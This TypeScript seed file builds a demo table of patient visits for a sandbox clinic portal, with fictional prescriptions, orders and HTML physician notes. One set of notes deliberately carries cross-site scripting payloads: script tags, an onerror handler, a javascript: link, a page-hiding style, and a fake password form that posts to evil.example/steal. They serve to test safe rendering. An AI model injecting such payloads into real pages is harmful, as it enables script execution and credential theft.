/*
 * Defines the table of demo visits and fills it with a fixed set of rows. The constants are nested
 * building blocks: note texts go into summaries, and the visit list pairs each summary with a
 * patient, practice, facility, doctor and age in days. The seeding function walks that list once,
 * turning the age into a date through the context and the summary into JSON text. It needs the
 * table to exist already, and the rows refer to patients and practices, so those belong in the
 * database first. Several visits share one summary object, so an edit to a summary shows up under
 * more than one patient.
 */
import { SANDBOX_OTHER_PRACTICE_ID, SANDBOX_PRACTICE_ID } from '../appSettings';
import { DEMO_PATIENTS, DEMO_PROVIDERS } from './accounts';
import type { SeedContext } from './context';
import { SIGN_IN_COVER } from './hostile';

// Demo visit summaries. Maria's visits are at both facilities with three
// doctors: one summary with every list and note full (markup included, and the
// text "null" where the server writes it), one whose notes carry hostile markup,
// one with every list empty and no notes, one whose lists are missing
// altogether, and one whose facility and doctor the practice no longer has.
// Lucas has no visits at this practice. Summaries are stored as the server
// sends them: a key left out stays left out.

export const VISITS_SCHEMA = `
CREATE TABLE visits (
  consultation_id TEXT PRIMARY KEY,
  patient_id TEXT NOT NULL REFERENCES patients(patient_id),
  practice_id TEXT NOT NULL REFERENCES practices(practice_id),
  position INTEGER NOT NULL,
  -- Not foreign keys: a visit may name a facility or member the practice no longer lists.
  facility_id TEXT NOT NULL,
  member_id TEXT NOT NULL,
  consultation_date TEXT NOT NULL,
  summary_json TEXT NOT NULL
);
CREATE INDEX visits_by_patient ON visits(patient_id, practice_id, position);
`;

/**
 * Ordinary formatting a doctor might use: paragraphs, both kinds of list, emphasis, a link and a
 * table. The pieces of each note are joined without a separator, so a tag or word split across two
 * pieces must carry its own spaces. Visits 70001 and 70012 both get these notes through the full
 * summary.
 */
const FULL_NOTES = {
  DIET_NOTES:
    '<p>Follow a <strong>Mediterranean-style</strong> diet:</p><ul><li>Vegetables and fruit at every meal</li>' +
    '<li>Whole grains instead of white bread and rice</li><li>Fish twice a week</li></ul>' +
    '<p>Keep salt under <em>2,300 mg</em> a day.</p>',
  LIFE_STYLE:
    '<p>Walk <b>30 minutes</b> on at least five days a week.</p><ol><li>Stop smoking: call the quit line.</li>' +
    '<li>Sleep 7 to 8 hours.</li></ol><p>More at <a href="https://www.example.org/heart">heart health</a>.</p>',
  PATIENT_NOTES:
    '<p>Check your blood pressure every morning and bring the readings to your next visit.</p>' +
    '<table><tr><th>Reading</th><th>Call us when</th></tr><tr><td>Top number</td><td>above 160</td></tr>' +
    '<tr><td>Bottom number</td><td>above 100</td></tr></table>',
};

// What a compromised or careless record could carry; the app must show the text and run nothing.
const HOSTILE_NOTES = {
  DIET_NOTES:
    '<p>Drink plenty of water.</p><script>document.title = "pwned"</script>' +
    '<img src="x" onerror="document.title = \'pwned\'" alt="broken picture">',
  LIFE_STYLE:
    '<p>Rest for two days.</p><a href="javascript:document.title = \'pwned\'">Tap here</a>' +
    '<iframe src="https://evil.example/"></iframe><style>body { display: none }</style>',
  PATIENT_NOTES:
    '<p onclick="document.title = \'pwned\'">Use the inhaler before exercise.</p>' +
    '<form action="https://evil.example/steal"><input name="password" placeholder="Password"></form>' +
    '<svg><script>document.title = "pwned"</script></svg>' +
    SIGN_IN_COVER,
};

/**
 * Quantities are text, so a refill count of '0' is a non-empty string and passes a truthiness test
 * that the number 0 would fail. The three prescriptions cover three forms of COMMENT: real text,
 * the four-letter word "null", and an empty string. Serializing keeps them apart, since the word
 * stays a quoted string and does not become a JSON null.
 */
const FULL_SUMMARY = {
  recommendedPrescriptions: [
    {
      GENERIC_PRODUCT_NAME: 'Lisinopril 10 mg oral tablet',
      DIRECTIONS: 'Take 1 tablet by mouth every morning.',
      DISPENSE: '30 tablets',
      REFILL: '3',
      COMMENT: 'Dispense in a blister pack.',
    },
    {
      GENERIC_PRODUCT_NAME: 'Atorvastatin calcium 20 mg oral tablet',
      DIRECTIONS: 'Take 1 tablet by mouth at bedtime.',
      DISPENSE: '90 tablets',
      REFILL: '1',
      COMMENT: 'null',
    },
    {
      GENERIC_PRODUCT_NAME: 'Ibuprofen 400 mg oral tablet',
      DIRECTIONS: 'Take 1 tablet by mouth three times daily after meals, for 5 days.',
      DISPENSE: '15 tablets',
      REFILL: '0',
      COMMENT: '',
    },
  ],
  recommendedSupplements: [
    {
      SUPPLEMENT_NAME: 'Vitamin D3 2000 IU softgel',
      MANUFACTURER_NAME: 'Nature Made',
      DOSAGE: '1',
      DOSAGE_UNIT_NAME: 'softgel',
      INTAKE: 'Once a day',
      SUPPL_INTAKE_TYPE: 'With food',
      COMMENTS: 'Take with the largest meal of the day.',
      WEANING_SCHEDULE: 'Halve the dose after 3 months.',
    },
    {
      SUPPLEMENT_NAME: 'Omega-3 fish oil 1000 mg',
      MANUFACTURER_NAME: 'Nordic Naturals',
      DOSAGE: '2',
      DOSAGE_UNIT_NAME: 'capsules',
      INTAKE: 'Twice a day',
      SUPPL_INTAKE_TYPE: 'After meals',
      COMMENTS: 'null',
      WEANING_SCHEDULE: 'null',
    },
  ],
  orderedList: {
    ORDER_LABS: [
      { MEDICAL_RECORD_NAME: 'Lipid panel', LAB_NAME: 'Quest Diagnostics' },
      { MEDICAL_RECORD_NAME: 'Hemoglobin A1c', LAB_NAME: 'Riverbend In-house Lab' },
    ],
  },
  orderedImageList: {
    ORDER_IMAGES: [
      { IMAGE_TYPE: 'X-Ray', IMAGE_TEST: 'Chest, two views' },
      { IMAGE_TYPE: 'Ultrasound', IMAGE_TEST: 'Abdomen, complete' },
    ],
  },
  physicianNotes: FULL_NOTES,
};

/**
 * Filled and empty sections side by side: one prescription and one image order, but no supplements
 * or labs. The prescription comment puts markup in a plain-text field, next to the notes where
 * markup is expected.
 */
const HOSTILE_SUMMARY = {
  recommendedPrescriptions: [
    {
      GENERIC_PRODUCT_NAME: 'Albuterol sulfate HFA 90 mcg/actuation inhalation aerosol',
      DIRECTIONS: 'Inhale 2 puffs 15 minutes before exercise.',
      DISPENSE: '1 inhaler',
      REFILL: '2',
      COMMENT: '<b>Not</b> a formatted field: shown as typed.',
    },
  ],
  recommendedSupplements: [],
  orderedList: { ORDER_LABS: [] },
  orderedImageList: { ORDER_IMAGES: [{ IMAGE_TYPE: 'X-Ray', IMAGE_TEST: 'Chest, one view' }] },
  physicianNotes: HOSTILE_NOTES,
};

/**
 * Every top-level key is present, and the lab and image lists keep their wrapper objects around
 * empty arrays. Reading a note from the empty notes object gives undefined, not an empty string.
 */
const EMPTY_SUMMARY = {
  recommendedPrescriptions: [],
  recommendedSupplements: [],
  orderedList: { ORDER_LABS: [] },
  orderedImageList: { ORDER_IMAGES: [] },
  physicianNotes: {},
};

// The lists left out altogether (their sections show with no entries); notes empty, "null" and missing.
const MISSING_LISTS_SUMMARY = {
  orderedList: {},
  physicianNotes: { DIET_NOTES: '', LIFE_STYLE: 'null' },
};

/**
 * One supplement, one lab and a single note, with the other two note keys absent. Visits 70005,
 * 70011 and 70021 use it, so it appears under three different patients.
 */
const SHORT_SUMMARY = {
  recommendedPrescriptions: [],
  recommendedSupplements: [
    {
      SUPPLEMENT_NAME: 'Magnesium glycinate 200 mg',
      MANUFACTURER_NAME: 'Pure Encapsulations',
      DOSAGE: '1',
      DOSAGE_UNIT_NAME: 'capsule',
      INTAKE: 'Once a day',
      SUPPL_INTAKE_TYPE: 'At bedtime',
      COMMENTS: 'null',
      WEANING_SCHEDULE: 'Stop after 8 weeks.',
    },
  ],
  orderedList: { ORDER_LABS: [{ MEDICAL_RECORD_NAME: 'Basic metabolic panel', LAB_NAME: 'Quest Diagnostics' }] },
  orderedImageList: { ORDER_IMAGES: [] },
  physicianNotes: { PATIENT_NOTES: '<p>Come back in <strong>6 weeks</strong> for a check of your kidneys.</p>' },
};

interface DemoVisit {
  /**
   * Becomes the primary key, so a repeated id makes the insert fail.
   */
  id: string;
  patient: string;
  practice: string;
  /**
   * Counts back from the context's day and is negated when seeded: 14 here is passed on as -14.
   */
  daysAgo: number;
  facility: string;
  member: string;
  /**
   * Typed loosely so that summaries with missing keys fit; the compiler will not catch a
   * misspelled key in one.
   */
  summary: object;
}

/**
 * Array order matters, because the index is stored as the position. Each patient's visits run from
 * newest to oldest, such as 14, 45, 90, 150 and 400 days for Maria. Nothing sorts by age, so a new
 * entry has to be put in its place by hand.
 */
const VISITS: DemoVisit[] = [
  {
    id: '70001',
    patient: DEMO_PATIENTS.maria,
    practice: SANDBOX_PRACTICE_ID,
    daysAgo: 14,
    facility: '101',
    member: DEMO_PROVIDERS.brooks,
    summary: FULL_SUMMARY,
  },
  {
    id: '70002',
    patient: DEMO_PATIENTS.maria,
    practice: SANDBOX_PRACTICE_ID,
    daysAgo: 45,
    facility: '102',
    member: DEMO_PROVIDERS.kim,
    summary: HOSTILE_SUMMARY,
  },
  {
    id: '70003',
    patient: DEMO_PATIENTS.maria,
    practice: SANDBOX_PRACTICE_ID,
    daysAgo: 90,
    facility: '101',
    member: DEMO_PROVIDERS.siddiqui,
    summary: EMPTY_SUMMARY,
  },
  {
    id: '70004',
    patient: DEMO_PATIENTS.maria,
    practice: SANDBOX_PRACTICE_ID,
    daysAgo: 150,
    facility: '102',
    member: DEMO_PROVIDERS.brooks,
    summary: MISSING_LISTS_SUMMARY,
  },
  // A clinic since closed, and a doctor who has left: neither lookup finds them.
  {
    id: '70005',
    patient: DEMO_PATIENTS.maria,
    practice: SANDBOX_PRACTICE_ID,
    daysAgo: 400,
    facility: '109',
    member: '599',
    summary: SHORT_SUMMARY,
  },
  {
    id: '70011',
    patient: DEMO_PATIENTS.john,
    practice: SANDBOX_PRACTICE_ID,
    daysAgo: 30,
    facility: '101',
    member: DEMO_PROVIDERS.siddiqui,
    summary: SHORT_SUMMARY,
  },
  {
    id: '70012',
    patient: DEMO_PATIENTS.john,
    practice: SANDBOX_PRACTICE_ID,
    daysAgo: 200,
    facility: '102',
    member: DEMO_PROVIDERS.brooks,
    summary: FULL_SUMMARY,
  },
  {
    id: '70021',
    patient: DEMO_PATIENTS.sofia,
    practice: SANDBOX_PRACTICE_ID,
    daysAgo: 60,
    facility: '102',
    member: DEMO_PROVIDERS.kim,
    summary: SHORT_SUMMARY,
  },
  {
    id: '70031',
    patient: DEMO_PATIENTS.lucas,
    practice: SANDBOX_OTHER_PRACTICE_ID,
    daysAgo: 20,
    facility: '201',
    member: DEMO_PROVIDERS.moreno,
    summary: EMPTY_SUMMARY,
  },
];

/**
 * Only inserts, never clearing old rows, so a second run over the same data would collide on the
 * ids.
 */
export function seedVisits(ctx: SeedContext): void {
  // Prepared once and run for each visit. The eight placeholders are bound by position, so the
  // arguments below must keep this column order; most columns are text, and two swapped values
  // could go in unnoticed.
  const insert = ctx.db.prepare(
    `INSERT INTO visits (consultation_id, patient_id, practice_id, position, facility_id, member_id, consultation_date,
       summary_json) VALUES (?, ?, ?, ?, ?, ?, ?, ?)`,
  );
  // Positions count across the whole list, not per patient: Maria's visits take 0 to 4, and John's
  // 70011 gets position 5 with a date 30 days back. Serializing writes no entry for an absent key,
  // so the stored text of 70004 has no prescriptions key at all, while 70003 stores an empty array
  // there.
  VISITS.forEach((visit, position) =>
    insert.run(
      visit.id,
      visit.patient,
      visit.practice,
      position,
      visit.facility,
      visit.member,
      ctx.isoDay(-visit.daysAgo),
      JSON.stringify(visit.summary),
    ),
  );
}
